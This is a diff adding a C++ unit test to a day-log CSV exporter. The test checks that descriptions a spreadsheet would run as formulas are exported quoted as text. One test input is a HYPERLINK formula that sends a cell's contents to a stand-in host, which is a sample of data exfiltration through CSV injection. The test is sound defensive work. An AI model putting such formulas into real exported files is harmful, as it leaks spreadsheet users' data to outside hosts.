@@ -65,6 +65,36 @@ TEST_F(LogDaysTest, ExportIsRfc4180InUtf8WithCrLf)
                                    "2002-05-01,,0.00\r\n");
 }
 
+// A spreadsheet runs a field starting with one of =+-@, a tab or a CR as a formula; such a
+// description goes out quoted with a single quote before it, whatever else it holds.
+TEST_F(LogDaysTest, ADescriptionASpreadsheetWouldRunIsExportedAsText)
+{
+    const struct {
+        const char* description;
+        const char* field;
+    } cases[] = {
+        {"=1+1", "\"'=1+1\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"klik\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"klik\"\")\""},
+        {"+31 6", "\"'+31 6\""},
+        {"-10% vet", "\"'-10% vet\""},
+        {"@SUM(A1)", "\"'@SUM(A1)\""},
+        {"\tTab", "\"'\tTab\""},
+        {"\rCR", "\"'\rCR\""},
+        // Only the first character counts.
+        {"Yoghurt -10%", "Yoghurt -10%"},
+        {" =1", " =1"},
+        {"'=1", "'=1"},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.description);
+        CLogDay day;
+        day.year = 2002, day.month = 5, day.day = 1;
+        day.entries = {{c.description, 1.5}};
+        EXPECT_EQ(LogDaysToCsv({day}), std::string("date,description,points\r\n2002-05-01,") + c.field + ",1.50\r\n");
+    }
+}
+
 TEST_F(LogDaysTest, AMissingLogHasNoDaysAndAnUnreadableOneFails)
 {
     std::vector<CLogDay> days(1);
